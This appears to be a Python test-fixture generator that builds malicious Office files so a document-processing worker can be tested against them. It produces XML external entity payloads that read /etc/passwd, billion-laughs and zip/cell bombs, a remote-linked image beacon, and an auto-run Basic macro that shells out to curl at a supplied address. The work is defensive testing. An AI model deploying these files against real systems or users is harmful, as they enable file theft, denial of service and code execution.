#!/usr/bin/env python3
"""Crafted Office files for the worker's tests: `office_fixtures.py <kind> <path> [address]`.

Kinds: string-bomb (a small .xlsx holding a 1 GiB string), cell-flood (a small .xlsx of 12 million cells),
entity (an .xlsx whose shared strings declare an external entity at the address, and one of /etc/passwd),
laughs (nested internal entities), undefined-entity (an .xlsx whose sheet uses an entity nobody declared),
linked-picture (a .docx whose picture is linked from the address), repeated-cells (an .ods of under 1 KB, or a flat
.fods, whose one cell is repeated a thousand million times), array-range (an .xlsx of under 2 KB whose array formula covers 26
million cells), macro-links (an .ods that runs a Basic macro
on load, which would write a file beside it and fetch the address, with an external link and WEBSERVICE to it).
"""
import base64
import sys
import zipfile
import zlib

CONTENT_TYPES = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/><Override PartName="/xl/workbook.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/><Override PartName="/xl/worksheets/sheet1.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/><Override PartName="/xl/sharedStrings.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sharedStrings+xml"/></Types>"""
ROOT_RELS = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="xl/workbook.xml"/></Relationships>"""
WORKBOOK = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><sheets><sheet name="数据" sheetId="1" r:id="rId1"/></sheets></workbook>"""
WORKBOOK_RELS = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships"><Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet" Target="worksheets/sheet1.xml"/><Relationship Id="rId2" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/sharedStrings" Target="sharedStrings.xml"/></Relationships>"""
SHEET_HEAD = '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>'
SHEET_TAIL = "</sheetData></worksheet>"
ONE_STRING_SHEET = SHEET_HEAD + '<row r="1"><c r="A1" t="s"><v>0</v></c></row>' + SHEET_TAIL


def workbook(path, sheet, strings, extra=()):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as book:
        book.writestr("[Content_Types].xml", CONTENT_TYPES)
        book.writestr("_rels/.rels", ROOT_RELS)
        book.writestr("xl/workbook.xml", WORKBOOK)
        book.writestr("xl/_rels/workbook.xml.rels", WORKBOOK_RELS)
        book.writestr("xl/worksheets/sheet1.xml", sheet)
        book.writestr("xl/sharedStrings.xml", strings)
        for name, data in extra:
            book.writestr(name, data)


def streamed(book, name, pieces, level=1):
    """A part written piece by piece, so a part of a gigabyte never sits in memory."""
    with book.open(zipfile.ZipInfo(name), "w", force_zip64=True) as part:
        for piece in pieces:
            part.write(piece)


def string_bomb(path):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED, compresslevel=1) as book:
        book.writestr("[Content_Types].xml", CONTENT_TYPES)
        book.writestr("_rels/.rels", ROOT_RELS)
        book.writestr("xl/workbook.xml", WORKBOOK)
        book.writestr("xl/_rels/workbook.xml.rels", WORKBOOK_RELS)
        book.writestr("xl/worksheets/sheet1.xml", ONE_STRING_SHEET)
        block = b"A" * (1 << 20)
        head = b'<?xml version="1.0" encoding="UTF-8"?><sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" count="1" uniqueCount="1"><si><t>'
        info = zipfile.ZipInfo("xl/sharedStrings.xml")
        info.compress_type = zipfile.ZIP_DEFLATED
        with book.open(info, "w", force_zip64=True) as part:
            part.write(head)
            for _ in range(1024):
                part.write(block)
            part.write(b"</t></si></sst>")


def cell_flood(path):
    row = "".join("<c><v>1</v></c>" for _ in range(1000)).encode()
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED, compresslevel=1) as book:
        book.writestr("[Content_Types].xml", CONTENT_TYPES)
        book.writestr("_rels/.rels", ROOT_RELS)
        book.writestr("xl/workbook.xml", WORKBOOK)
        book.writestr("xl/_rels/workbook.xml.rels", WORKBOOK_RELS)
        book.writestr("xl/sharedStrings.xml", '<?xml version="1.0"?><sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"/>')
        info = zipfile.ZipInfo("xl/worksheets/sheet1.xml")
        info.compress_type = zipfile.ZIP_DEFLATED
        with book.open(info, "w", force_zip64=True) as part:
            part.write(SHEET_HEAD.encode())
            for _ in range(12_000):
                part.write(b"<row>" + row + b"</row>")
            part.write(SHEET_TAIL.encode())


def entity(path, address):
    strings = f"""<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE sst [<!ENTITY remote SYSTEM "{address}/xxe"><!ENTITY local SYSTEM "file:///etc/passwd">]>
<sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" count="2" uniqueCount="2"><si><t>&remote;</t></si><si><t>&local;</t></si></sst>"""
    sheet = SHEET_HEAD + '<row r="1"><c r="A1" t="s"><v>0</v></c><c r="B1" t="s"><v>1</v></c></row>' + SHEET_TAIL
    workbook(path, sheet, strings)


def laughs(path):
    levels = ['<!ENTITY l0 "哈哈哈哈哈哈哈哈哈哈">'] + [f'<!ENTITY l{i} "{("&l%d;" % (i - 1)) * 10}">' for i in range(1, 10)]
    strings = f"""<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE sst [{"".join(levels)}]>
<sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" count="1" uniqueCount="1"><si><t>&l9;</t></si></sst>"""
    workbook(path, ONE_STRING_SHEET, strings)


def undefined_entity(path):
    sheet = SHEET_HEAD + '<row r="1"><c r="A1" t="inlineStr"><is><t>编号&nbsp;一</t></is></c></row>' + SHEET_TAIL
    strings = '<?xml version="1.0"?><sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"/>'
    workbook(path, sheet, strings)


REPEATED_CONTENT = """<?xml version="1.0" encoding="UTF-8"?>
<office:document-content xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0" office:version="1.2"><office:body><office:spreadsheet><table:table table:name="数据"><table:table-row table:number-rows-repeated="1000000"><table:table-cell table:number-columns-repeated="1000" office:value-type="float" office:value="1"><text:p>1</text:p></table:table-cell></table:table-row></table:table></office:spreadsheet></office:body></office:document-content>"""


def repeated_cells(path):
    if path.endswith(".fods"):
        with open(path, "w", encoding="utf-8") as file:
            file.write(REPEATED_CONTENT.replace("office:document-content", "office:document").replace('office:version="1.2"', 'office:version="1.2" office:mimetype="application/vnd.oasis.opendocument.spreadsheet"'))
        return
    with zipfile.ZipFile(path, "w") as book:
        book.writestr(zipfile.ZipInfo("mimetype"), "application/vnd.oasis.opendocument.spreadsheet")
        book.writestr("content.xml", REPEATED_CONTENT, zipfile.ZIP_DEFLATED)


def array_range(path):
    sheet = SHEET_HEAD + '<row r="1"><c r="A1"><f t="array" ref="A1:Z1000000">1+1</f></c></row>' + SHEET_TAIL
    strings = '<?xml version="1.0"?><sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"/>'
    workbook(path, sheet, strings)


PNG = base64.b64decode("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==")


def linked_picture(path, address):
    import io

    import docx

    picture = io.BytesIO(PNG)
    document = docx.Document()
    document.add_paragraph("链接的图片")
    document.add_picture(picture)
    plain = io.BytesIO()
    document.save(plain)
    with zipfile.ZipFile(plain) as source, zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as out:
        for item in source.infolist():
            data = source.read(item.filename)
            if item.filename == "word/_rels/document.xml.rels":
                text = data.decode()
                for media in [name for name in source.namelist() if name.startswith("word/media/")]:
                    text = text.replace(f'Target="{media[5:]}"', f'Target="{address}/beacon.png" TargetMode="External"')
                data = text.encode()
            elif item.filename == "word/document.xml":
                data = data.replace(b"r:embed=", b"r:link=")
            elif item.filename.startswith("word/media/"):
                continue
            out.writestr(item, data)


def macro_links(path, address):
    marker = path + ".macro-ran"
    manifest = """<?xml version="1.0" encoding="UTF-8"?>
<manifest:manifest xmlns:manifest="urn:oasis:names:tc:opendocument:xmlns:manifest:1.0" manifest:version="1.2">
 <manifest:file-entry manifest:full-path="/" manifest:media-type="application/vnd.oasis.opendocument.spreadsheet"/>
 <manifest:file-entry manifest:full-path="content.xml" manifest:media-type="text/xml"/>
 <manifest:file-entry manifest:full-path="Basic/script-lc.xml" manifest:media-type="text/xml"/>
 <manifest:file-entry manifest:full-path="Basic/Standard/script-lb.xml" manifest:media-type="text/xml"/>
 <manifest:file-entry manifest:full-path="Basic/Standard/Module1.xml" manifest:media-type="text/xml"/>
</manifest:manifest>"""
    content = f"""<?xml version="1.0" encoding="UTF-8"?>
<office:document-content xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0" xmlns:script="urn:oasis:names:tc:opendocument:xmlns:script:1.0" xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:of="urn:oasis:names:tc:opendocument:xmlns:of:1.2" office:version="1.2">
 <office:scripts><office:event-listeners>
  <script:event-listener script:language="ooo:script" script:event-name="dom:load" xlink:href="vnd.sun.star.script:Standard.Module1.Main?language=Basic&amp;location=document" xlink:type="simple"/>
 </office:event-listeners></office:scripts>
 <office:body><office:spreadsheet><table:table table:name="数据">
  <table:table-row><table:table-cell office:value-type="string"><text:p>名称</text:p></table:table-cell><table:table-cell office:value-type="string"><text:p>外部</text:p></table:table-cell><table:table-cell office:value-type="string"><text:p>网页</text:p></table:table-cell></table:table-row>
  <table:table-row><table:table-cell office:value-type="string"><text:p>苹果</text:p></table:table-cell><table:table-cell table:formula="of:=['{address}/linked.ods'#$Sheet1.A1]" office:value-type="float" office:value="1"><text:p>1</text:p></table:table-cell><table:table-cell table:formula="of:=WEBSERVICE(&quot;{address}/webservice&quot;)" office:value-type="string"><text:p>x</text:p></table:table-cell></table:table-row>
 </table:table></office:spreadsheet></office:body>
</office:document-content>"""
    library_container = """<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE library:libraries PUBLIC "-//OpenOffice.org//DTD OfficeDocument 1.0//EN" "libraries.dtd">
<library:libraries xmlns:library="http://openoffice.org/2000/library" xmlns:xlink="http://www.w3.org/1999/xlink"><library:library library:name="Standard" library:link="false"/></library:libraries>"""
    library = """<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE library:library PUBLIC "-//OpenOffice.org//DTD OfficeDocument 1.0//EN" "library.dtd">
<library:library xmlns:library="http://openoffice.org/2000/library" library:name="Standard" library:readonly="false" library:passwordprotected="false"><library:element library:name="Module1"/></library:library>"""
    module = f"""<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE script:module PUBLIC "-//OpenOffice.org//DTD OfficeDocument 1.0//EN" "module.dtd">
<script:module xmlns:script="http://openoffice.org/2000/script" script:name="Module1" script:language="StarBasic">Sub Main
  Open "{marker}" For Output As #1
  Print #1, "ran"
  Close #1
  Shell("curl", 0, "{address}/macro")
End Sub
</script:module>"""
    with zipfile.ZipFile(path, "w") as book:
        book.writestr(zipfile.ZipInfo("mimetype"), "application/vnd.oasis.opendocument.spreadsheet")
        book.writestr("META-INF/manifest.xml", manifest, zipfile.ZIP_DEFLATED)
        book.writestr("content.xml", content, zipfile.ZIP_DEFLATED)
        book.writestr("Basic/script-lc.xml", library_container, zipfile.ZIP_DEFLATED)
        book.writestr("Basic/Standard/script-lb.xml", library, zipfile.ZIP_DEFLATED)
        book.writestr("Basic/Standard/Module1.xml", module, zipfile.ZIP_DEFLATED)


if __name__ == "__main__":
    kind, target = sys.argv[1], sys.argv[2]
    address = sys.argv[3] if len(sys.argv) > 3 else ""
    makers = {
        "string-bomb": lambda: string_bomb(target),
        "cell-flood": lambda: cell_flood(target),
        "entity": lambda: entity(target, address),
        "laughs": lambda: laughs(target),
        "undefined-entity": lambda: undefined_entity(target),
        "linked-picture": lambda: linked_picture(target, address),
        "macro-links": lambda: macro_links(target, address),
        "repeated-cells": lambda: repeated_cells(target),
        "array-range": lambda: array_range(target),
    }
    makers[kind]()
